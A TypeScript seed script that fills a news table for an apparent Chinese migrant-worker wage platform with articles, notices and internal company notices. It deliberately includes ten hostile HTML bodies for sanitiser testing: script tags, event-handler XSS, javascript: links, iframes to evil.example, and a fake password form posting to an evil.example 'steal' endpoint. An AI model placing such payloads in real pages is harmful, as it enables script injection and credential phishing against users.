/*
 * Fills the news table with public articles and notices of four kinds and with internal notices
 * for four companies. Ids, bodies and pictures draw on one seeded random stream, so adding or
 * reordering a draw changes what follows it, while the dates move with the given `now`. Rows go in
 * within one transaction; pictures are gathered meanwhile and written to disk afterwards. Some
 * rows lack a picture or a body, others hold hostile markup.
 */
import { mkdirSync, writeFileSync } from 'node:fs'
import { join } from 'node:path'
import { Rng } from '../db/random.ts'
import type { Db } from '../db/schema.ts'

// Its own stream, so the rows seeded before it keep their values.
const NEWS_SEED = 20240517
const FOLDER = 'seed'

/** Kind codes as stored: 0 notice, 1 policy, 2 news, 3 legal aid. */
export const NEWS_KINDS = { notice: 0, policy: 1, news: 2, legalaid: 3 } as const

/** Regions the articles are filed under: inside 河南省 (17) at every level, and beyond it. */
const REGIONS = ['17', '272', '1835', '1838', '273', '1856', '1847', '287', '1972', '1', '40', '124', '533']

/**
 * Keyed by stored kind. The number of titles matters: the news test expects 23 of kind 2, paged as
 * 10, 10 and 3.
 */
const TITLES: Record<number, string[]> = {
  2: [
    '郑州市开展农民工工资支付专项检查',
    '全省建筑工地实名制管理覆盖率超过九成',
    '开封市召开根治欠薪工作推进会',
    '航空港区安置房项目一标段主体结构封顶',
    '兰考县举办建筑工人技能比武大赛',
    '我省发布建筑业农民工工资专用账户操作指引',
    '冬季施工安全检查全面启动',
    '周口市新增三处农民工维权服务站',
    '金水区保障房项目实现工资按月足额发放',
    '省住建厅通报第三季度工资保证金缴存情况',
    '多地推行工资支付电子台账',
    '农民工夜校开课 百余名工人学习安全知识',
    '中原区棚改项目开展“安康杯”劳动竞赛',
    '龙亭区文化中心项目举行农民工集中返乡欢送会',
    '建筑工人实名制平台新增考勤人脸识别功能',
    '全省集中开展冬季根治欠薪攻坚行动',
    '我市发布建筑工地扬尘治理新规',
    '劳务企业信用评价结果公示',
    '郑东新区商务中心项目通过省级安全文明工地验收',
    '石家庄市农民工工资支付监控平台上线',
    '北京市朝阳区推进建筑工人职业化',
    '开封新区实验学校项目进入装饰阶段',
    '关于春节前集中支付农民工工资的倡议',
  ],
  1: [
    '保障农民工工资支付条例',
    '关于进一步做好建筑工人实名制管理工作的通知',
    '工程建设领域农民工工资专用账户管理暂行办法',
    '工程建设领域农民工工资保证金规定',
    '关于印发根治拖欠农民工工资工作考核细则的通知',
    '建筑工人实名制管理办法（试行）',
    '关于建立建筑工人用工分账制度的意见',
    '农民工工资支付情况公示制度',
    '关于加强劳务分包企业管理的通知',
    '建筑施工企业安全生产许可证管理规定',
    '关于推行施工过程结算的实施意见',
    '工资支付监控预警平台数据报送规范',
  ],
  3: [
    '农民工被拖欠工资怎么办？维权途径一览',
    '劳动合同未签订，工人权益如何保障',
    '工伤认定申请流程与所需材料',
    '法律援助申请条件和办理指南',
    '包工头跑路，工资找谁要？',
    '劳动仲裁时效与注意事项',
    '如何保存用工关系的证据',
    '加班费的计算标准',
    '工地受伤后的赔偿项目',
    '12333热线能为农民工解决哪些问题',
    '讨薪要依法，切勿采取过激行为',
    '解读：总包单位的先行清偿责任',
  ],
  0: [
    '关于平台系统升级维护的公告',
    '关于开展年度劳务企业信用评价的公告',
    '关于启用工资支付电子凭证的公告',
    '春节期间服务安排公告',
    '关于规范实名制考勤设备的公告',
    '关于公布农民工维权投诉电话的公告',
    '关于公示第二批诚信劳务企业名单的公告',
    '关于新版客户端上线的公告',
    '关于核查工资专户信息的公告',
    '关于开展建筑工人技能培训报名的公告',
    '关于暂停部分线下窗口业务的公告',
    '关于工资保证金差异化缴存的公告',
  ],
}

const INTERNAL = [
  '关于本月工资发放时间的通知',
  '项目部安全例会纪要',
  '关于更新班组人员信息的通知',
  '冬季施工注意事项',
]

/** Marked titles, so that the hostile bodies are easy to find on screen. */
export const HOSTILE_TITLE = '（格式测试）'

// What an editor, a careless paste or an attacker might put in a body.
const HOSTILE: string[] = [
  '<p>正文第一段。</p><script>window.__pwned = true; alert("x")</script><p>正文第二段。</p>',
  '<p>图片加载：</p><img src="/nope.png" onerror="window.__pwned = true; alert(1)"><svg onload="window.__pwned = true"></svg><body onload="window.__pwned = true"></body>',
  '<p>链接：<a href="javascript:window.__pwned=true;alert(1)">点此查看</a>、<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">附件</a>、<a href="https://www.gov.cn/">中国政府网</a></p>',
  '<p>嵌入：</p><iframe src="https://evil.example/frame" width="300" height="200"></iframe><object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<style>body, .van-tabbar, nav { display: none !important } * { background: red }</style><p>样式表之后的正文。</p>',
  '<p style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#000;color:#fff">遮罩</p><p style="background:url(javascript:window.__pwned=true);width:expression(alert(1))">表达式</p><p style="color:#1989fa;text-align:center;font-weight:bold">居中加粗蓝字</p>',
  '<form action="https://evil.example/steal" method="post"><p>请输入密码：</p><input type="password" name="pwd"><button type="submit">提交</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><p>基准地址之后的<a href="/relative">相对链接</a>。</p>',
  '<div class="van-overlay" style="display:block">假遮罩</div><button data-el="login-btn" class="van-button">假登录按钮</button><p id="app" data-el="searchtext">冒名元素</p>',
  '<p>外站图片：</p><img src="https://evil.example/pixel.gif?track=1" width="1" height="1"><img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/%3E"><img src="//evil.example/a.png">',
]

/**
 * The picture is put in only when pic is a non-empty path. The table's figures all come from one
 * draw: n = 5 gives 20 and 5 for the first row, 10 and 4 for the second.
 */
function editorBody(rng: Rng, title: string, pic: string | null): string {
  const region = rng.pick(['郑州市', '开封市', '兰考县', '周口市', '金水区'])
  const n = rng.int(3, 9)
  const parts = [
    `<p>近日，${region}住房和城乡建设部门围绕“${title}”开展专项工作，督促各在建项目落实农民工工资支付各项制度。</p>`,
    '<h3>一、主要内容</h3>',
    '<ul><li>落实实名制管理，做到人员、考勤、工资一一对应；</li><li>按月足额支付工资，不得以任何理由拖欠；</li><li>设立维权信息公示牌，公开投诉电话。</li></ul>',
  ]
  if (pic) parts.push(`<p><img src="${pic}" width="640" height="400" alt=""></p>`)
  parts.push(
    '<h3>二、工作要求</h3>',
    '<ol><li>施工总承包单位对所承包工程的农民工工资支付负总责；</li><li>分包单位按月考核农民工工作量并编制工资支付表；</li></ol>',
    `<table><thead><tr><th>项目</th><th>检查数</th><th>整改数</th></tr></thead><tbody><tr><td>房建</td><td>${n * 4}</td><td>${n}</td></tr><tr><td>市政</td><td>${n * 2}</td><td>${n - 1}</td></tr></tbody></table>`,
    '<p style="color:#646566">下一步，将持续加强日常监管，对发现的问题依法依规处理。</p>',
    `<p style="text-align:right;font-weight:bold">${region}住房和城乡建设局</p>`,
  )
  return parts.join('')
}

const PALETTE = ['#1989fa', '#39ac6a', '#fa8c16', '#7232dd', '#ee0a24', '#36cfc9']

function pictureSvg(rng: Rng): string {
  const c = rng.pick(PALETTE)
  const h = rng.int(20, 60)
  return `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 360 280" width="360" height="280"><rect width="360" height="280" fill="${c}" opacity=".18"/><path d="M0 220l90-${h}l70 50l60-40l140 70v50H0z" fill="${c}" opacity=".55"/><rect x="40" y="60" width="40" height="120" fill="${c}" opacity=".8"/><rect x="96" y="90" width="40" height="90" fill="${c}" opacity=".6"/><circle cx="290" cy="70" r="28" fill="#fbd38a"/></svg>`
}

export interface NewsSeedOptions {
  now: Date
  uploadDir?: string
}

const pad = (n: number): string => String(n).padStart(2, '0')
/**
 * Uses local time; toISOString would give the UTC day, which can differ from the local one.
 * getMonth counts from 0, hence the + 1.
 */
const day = (d: Date): string => `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())}`

/** Articles of every kind, public notices and each company's internal notices. */
export function seedNews(db: Db, options: NewsSeedOptions): void {
  const rng = new Rng(NEWS_SEED)
  const files: [string, string][] = []
  const insert = db.prepare(
    `INSERT INTO news (guid, type, openstate, comid, title, pic, senddate, address, content, sort)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`,
  )
  // Works on a copy, so `options.now` stays as it was. setDate rolls over month ends: 7 days back
  // from 3 May asks for day -4, which is 26 April.
  const daysBack = (n: number): string => {
    const d = new Date(options.now)
    d.setDate(d.getDate() - n)
    return day(d)
  }
  // Rises over all kinds and companies, and lists run by sort downwards within a day: today's
  // first three titles of a kind come out third, second, first.
  let sort = 0
  let pictures = 0
  // The picture is drawn even when there is no uploadDir, so the random stream, and with it the
  // rows, are the same either way.
  const picture = (): string => {
    const name = `news-${++pictures}.svg`
    files.push([name, pictureSvg(rng)])
    return `/uploads/${FOLDER}/${name}`
  }

  db.transaction(() => {
    for (const type of [2, 1, 3, 0]) {
      const titles = TITLES[type]
      // Hostile bodies: all of them among the news (every other row), a few in every other kind.
      const hostile = type === 2 ? HOSTILE : HOSTILE.filter((_, i) => i % 4 === type % 4)
      const step = type === 2 ? 2 : 3
      titles.forEach((base, i) => {
        // For news, step 2 gives i = 1, 3, 5 the bodies 0, 1, 2; i = 21 asks for an eleventh of
        // ten, gets undefined and falls back to an ordinary body. Other kinds step by 3, so i = 1,
        // 4, 7 ask for 0, 1, 2.
        const bad = i % step === 1 ? hostile[(i - 1) / step] : undefined
        // The first three of a kind are today's, and four share one day a week back.
        const back = i < 3 ? 0 : i < 7 ? 7 : 7 + i * 2
        // Both forms of a missing picture occur, null at i = 3 and an empty string at i = 4, so
        // readers must cope with either.
        const pic = i % 5 === 3 ? null : i % 5 === 4 ? '' : picture()
        const title = bad ? `${base}${HOSTILE_TITLE}` : base
        // The last news (i = 22) and the last notice (i = 11) get no body. Neither index is one
        // that takes a hostile body, so no marked title ends up with empty content.
        const empty = (type === 2 || type === 0) && i === titles.length - 1
        const content = empty ? '' : (bad ?? editorBody(rng, base, pic || null))
        // openstate is 1 for a notice and 0 for an article, the pairs the public detail query lets
        // through, and the empty comid marks the row public. The region index wraps: news i = 11
        // gives (11 + 2) % 13 = 0, which is '17'.
        insert.run(
          rng.guid(),
          type,
          type === 0 ? 1 : 0,
          '',
          title,
          pic,
          daysBack(back),
          REGIONS[(i + type) % REGIONS.length],
          content,
          ++sort,
        )
      })
    }
    // Type 0 with openstate 0 and a company set makes these internal. The company mark has to stay
    // at the end of the title, where the tests look for it.
    for (const comid of ['C01', 'C02', 'C03', 'C04'])
      INTERNAL.forEach((base, i) =>
        insert.run(
          rng.guid(),
          0,
          0,
          comid,
          `${base}（${comid}）`,
          null,
          daysBack(i * 3),
          '',
          i === 0 ? HOSTILE[i % HOSTILE.length] : editorBody(rng, base, null),
          ++sort,
        ),
      )
  })()

  // Written after the commit, so a failed insert leaves no files behind. Without uploadDir the
  // rows still point to pictures under /uploads/seed.
  if (options.uploadDir) {
    const dir = join(options.uploadDir, FOLDER)
    mkdirSync(dir, { recursive: true })
    for (const [name, svg] of files) writeFileSync(join(dir, name), svg)
  }
}
